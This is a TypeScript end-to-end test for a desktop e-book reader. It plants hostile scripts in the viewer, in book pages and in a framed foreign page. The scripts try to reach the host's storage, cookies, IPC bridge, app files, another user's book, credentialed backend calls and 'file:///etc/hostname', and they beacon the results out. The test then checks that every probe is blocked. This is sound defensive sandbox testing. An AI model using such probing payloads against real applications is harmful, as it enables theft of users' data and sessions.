// Downloaded content against the application, in the real reader: the compiled host on
// real headless Chromium, the Italian edition against the sample backend, signed in
// through the real form, a book downloaded through its card menu and opened from its
// card. The backend serves that book's viewer and pages of the test's own: the viewer is
// the sample viewer with a hostile script, each page of the book is hostile too and
// frames a foreign page of the backend's origin, hostile as well.
//
// The viewer counts its openings. On the second, every hostile page tries what an
// attacker would (the application's storage, document, cookies and bridge, its files,
// another user's book of this machine, the backend as the user, `javascript:` and
// `file:` addresses) and replaces the built-ins of every window it can name; on every
// opening the viewer then sends the same ordinary messages (two pages turned, a bookmark
// set and taken away). The table of plugin calls the host answered while the book was
// open is the same with the attack as on the third, peaceful opening.

import { mkdirSync, writeFileSync } from 'node:fs';
import { join } from 'node:path';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { keccak224Hex } from '../../src/app/core/crypto/digests.js';
import { loadBrowserAssets } from '../../tools/sample-backend/content.js';
import {
  createShelfRig,
  SHELF_USERS,
  type ShelfHost,
  type ShelfInstallation,
  type ShelfRig,
} from '../bookshelf/support/shelf-rig.js';
import { REPLACE_BUILT_INS } from '../bridge/support/hostile-built-ins.js';

const QUIB = 801;
const VIEWER = '#orbel-visualizer-iframe';
const POLL = { timeout: 60_000, interval: 200 };
const PASS_KEY = 'korvel-test-attack-pass';
const CONTENT_ORIGIN = 'https://localbooks.localhost';
const APP_ORIGIN = 'https://localcontent.localhost';

/** The attack of one kind of page ("viewer", "book" or "foreign"), reporting to the backend by image requests. */
const attack = (kind: string, backend: string, otherBook: string) => `
(async () => {
  const kind = ${JSON.stringify(kind)};
  const backend = ${JSON.stringify(backend)};
  const stringify = JSON.stringify;
  const encode = encodeURIComponent;
  const ImageClass = Image;
  const delay = (ms) => new Promise((resolve) => setTimeout(resolve, ms));
  const beacon = (what, data) => {
    new ImageClass().src = backend + '/files/attack-report?kind=' + kind + '&what=' + what + '&r=' + encode(stringify(data));
  };
  const probe = (read) => { try { return read(); } catch (error) { return 'blocked'; } };
  // Read: an answer whose body the page may read, whatever its status.
  const read = (url, init) => fetch(url, init).then((answer) => answer.text()).then(() => 'read', () => 'blocked');
  const pass = kind === 'foreign' ? 2 : Number(localStorage.getItem(${JSON.stringify(PASS_KEY)}) || 0) + (kind === 'viewer' ? 1 : 0);
  if (kind === 'viewer') {
    localStorage.setItem(${JSON.stringify(PASS_KEY)}, String(pass));
    for (let i = 0; i < 300 && document.documentElement.getAttribute('data-status') !== 'ready'; i++) await delay(50);
  }
  if (pass === 2) {
    const report = { kind };
    report.topPlatform = probe(() => typeof top.DesktopPlatform);
    report.topIpc = probe(() => typeof top.hostIpc);
    report.parentPlatform = probe(() => typeof parent.DesktopPlatform);
    report.localStorage = probe(() => top.localStorage.length);
    report.document = probe(() => top.document.title);
    report.cookies = probe(() => top.document.cookie);
    report.appFiles = await read(${JSON.stringify(APP_ORIGIN)} + '/index.html');
    report.otherBook = await read(${JSON.stringify(CONTENT_ORIGIN)} + ${JSON.stringify(otherBook)});
    report.backend = await read(backend + '/mcs/api/probe?from=' + kind, { credentials: 'include' });
    report.openJavascript = probe(() => String(window.open('javascript:top.document.title="owned"')));
    report.openFile = probe(() => String(window.open('file:///etc/hostname')));
    report.topJavascript = probe(() => { top.location.href = 'javascript:document.title="owned"'; return 'asked'; });
    ${REPLACE_BUILT_INS}
    report.windowsReplaced = [window, parent, top]
      .filter((view, index, all) => all.indexOf(view) === index)
      .map((view) => probe(() => (replaceAll(view) > 0 ? 'replaced' : 'none')));
    beacon('report', report);
    if (kind === 'book' && !document.getElementById('foreign')) {
      const frame = document.createElement('iframe');
      frame.id = 'foreign';
      frame.src = backend + '/sample/books/${QUIB}/BK/foreign.html';
      document.body.append(frame);
    }
  }
  if (kind === 'viewer') {
    // Ordinary messages of a viewer, the same on every opening.
    const viewer = window.sampleViewer;
    viewer.goTo(2);
    await delay(300);
    viewer.goTo(3);
    await delay(300);
    viewer.toggleBookmark();
    await delay(300);
    viewer.toggleBookmark();
    beacon('done', { pass });
  }
})();
`;

/** A plugin call with what differs between two openings of the same book put aside. */
function normalised(call: unknown, home: string): string {
  return JSON.stringify(call)
    .replaceAll(home, '<home>')
    .replace(/U2FsdGVkX1[A-Za-z0-9+/=]+/g, '<encrypted>')
    .replace(/eyJ[\w-]+\.[\w-]+\.[\w-]+/g, '<token>')
    .replace(/\b1\d{12}\b|\b1\d{9}\b/g, '<time>')
    .replace(/\d{4}-\d{2}-\d{2}[ T]\d{2}:\d{2}:\d{2}(\.\d+)?Z?/g, '<date>');
}

describe('hostile content in the real reader', () => {
  let rig: ShelfRig;
  let installation: ShelfInstallation;
  let host: ShelfHost;
  const other = SHELF_USERS.italy![1]!;
  const otherBook = `/__books/.books/${keccak224Hex(other.userId.toLowerCase())}_${QUIB}/BK/index.html`;
  /** The plugin calls of each opening, normalised, in the order they came. */
  const tables: string[][] = [];

  const reports = (what: string) =>
    rig.backend
      .requests({ path: /attack-report/ })
      .filter((request) => request.query['what'] === what)
      .map((request) => ({ kind: request.query['kind'], ...JSON.parse(request.query['r'] ?? '{}') }));

  /** Opens the book from its card, waits for the viewer's ordinary messages of this opening, closes it with the application's button. */
  const openingTable = async (pass: number): Promise<string[]> => {
    const start = host.process.entries.length;
    await host.openBook(QUIB);
    await expect.poll(() => reports('done').filter((done) => done.pass === pass).length, POLL).toBe(1);
    // The last page is kept a moment after it was turned to.
    await expect
      .poll(
        () => installation.rows(`SELECT info FROM books_info WHERE quib = '${QUIB}' AND key = 'SAVE_LASTPAGE'`),
        POLL,
      )
      .toEqual([{ info: '3' }]);
    await new Promise((resolve) => setTimeout(resolve, 1500));
    await host.click('.visualizer__close');
    await host.waitForGone(VIEWER);
    return host.process.entries
      .slice(start)
      .filter((entry) => entry.type === 'plugin-call')
      .map((entry) => normalised(entry.detail, installation.fixture.home));
  };

  beforeAll(async () => {
    rig = await createShelfRig('italy');
    const { backend } = rig;
    const viewerSpec = backend.viewer('vd50')!;
    const assets = loadBrowserAssets();
    const viewerHtml = assets.viewerHtml
      .replaceAll('%VIEWER_TYPE%', viewerSpec.type)
      .replaceAll('%VIEWER_DATE%', viewerSpec.updated_date)
      .replace('</body>', '<script src="attack.js"></script></body>');
    backend.setViewer({
      ...viewerSpec,
      files: { 'index.html': viewerHtml, 'attack.js': attack('viewer', backend.origin, otherBook) },
    });
    const book = backend.book(QUIB)!;
    const hostilePage = (n: number) =>
      `<!doctype html><meta charset="utf-8"><title>Page ${n}</title><p>page ${n}</p><script>${attack('book', backend.origin, otherBook)}</script>`;
    backend.setBook({
      ...book,
      files: {
        ...Object.fromEntries(
          book.pages.map((_, i) => [`pages/${String(i + 1).padStart(3, '0')}.html`, hostilePage(i + 1)]),
        ),
        'foreign.html': `<!doctype html><meta charset="utf-8"><title>Foreign</title><script>${attack('foreign', backend.origin, otherBook)}</script>`,
      },
    });
    installation = rig.installation();
    // Another user of this machine has the same book.
    const theirs = join(installation.fixture.home, 'Korvel', 'DATA', ...otherBook.split('/').slice(2));
    mkdirSync(join(theirs, '..'), { recursive: true });
    writeFileSync(theirs, 'another user\u2019s book');
    host = await installation.start({ recordPluginCalls: true });
    await host.viewport(1400, 860);
  }, 300_000);

  afterAll(async () => {
    await rig?.dispose();
  });

  // The steps run in order on the one installation, each on what the one before left.
  it('signs in through the form and downloads the book from its card menu', async () => {
    await host.signInAs(0);
    await expect.poll(() => host.shownNames(), POLL).toContain(rig.backend.book(QUIB)!.name);
    await host.openCardMenu(QUIB);
    await host.chooseFromMenu('full');
    await expect
      .poll(() => host.cardState(QUIB), { ...POLL, timeout: 120_000 })
      .toMatchObject({ button: 'More options', progress: null, opens: true });
    // The card's download opened the download manager: closed again, as a user would.
    await host.click('korvel-download-manager .download-manager__close');
    await host.waitForGone('korvel-download-manager');
  }, 180_000);

  it('opens the book three times from its card, the second time under attack', async () => {
    for (const pass of [1, 2, 3]) tables.push(await openingTable(pass));
  }, 300_000);

  it('reaches nothing of the application from the viewer, the book or a page the book frames', () => {
    const walledOff = {
      topPlatform: 'blocked',
      topIpc: 'blocked',
      localStorage: 'blocked',
      document: 'blocked',
      cookies: 'blocked',
      appFiles: 'blocked',
      otherBook: 'blocked',
      backend: 'blocked',
      openJavascript: 'null',
      openFile: 'null',
      topJavascript: 'blocked',
    };
    const byKind = (kind: string) => reports('report').find((report) => report.kind === kind);
    expect(byKind('viewer')).toEqual({
      kind: 'viewer',
      ...walledOff,
      parentPlatform: 'blocked',
      windowsReplaced: ['replaced', 'blocked'],
    });
    expect(byKind('book')).toEqual({
      kind: 'book',
      ...walledOff,
      // Its parent is the viewer: content too, with no bridge either.
      parentPlatform: 'undefined',
      windowsReplaced: ['replaced', 'replaced', 'blocked'],
    });
    expect(byKind('foreign')).toEqual({
      kind: 'foreign',
      ...walledOff,
      parentPlatform: 'blocked',
      // The backend's own page reads its own origin, without the user's token.
      backend: 'read',
      windowsReplaced: ['replaced', 'blocked', 'blocked'],
    });
    // No probe reached the backend as the user.
    const probes = rig.backend.requests({ path: /\/api\/probe/ });
    expect(probes.length).toBeGreaterThan(0);
    expect(probes.map((request) => request.user)).toEqual(probes.map(() => null));
  });

  it('leaves every plugin call of the application as it is without the attack', () => {
    expect(tables[1]!.length).toBeGreaterThan(0);
    expect([...tables[1]!].sort()).toEqual([...tables[2]!].sort());
    expect(tables[1]!.join('\n')).not.toContain('hijacked');
  });

  it('keeps the viewer protocol working: the last page and the window stay the application\u2019s', async () => {
    expect(installation.rows(`SELECT info FROM books_info WHERE quib = '${QUIB}' AND key = 'SAVE_LASTPAGE'`)).toEqual([
      { info: '3' },
    ]);
    expect(await host.process.evaluate('[location.origin, document.title !== "owned"]')).toEqual([APP_ORIGIN, true]);
    const opened = host.process.entries.filter((entry) => entry.type === 'window-open').map((entry) => entry.detail);
    expect(opened.length).toBeGreaterThan(0);
    for (const request of opened) expect(request.action).toBe('deny');
  });
});
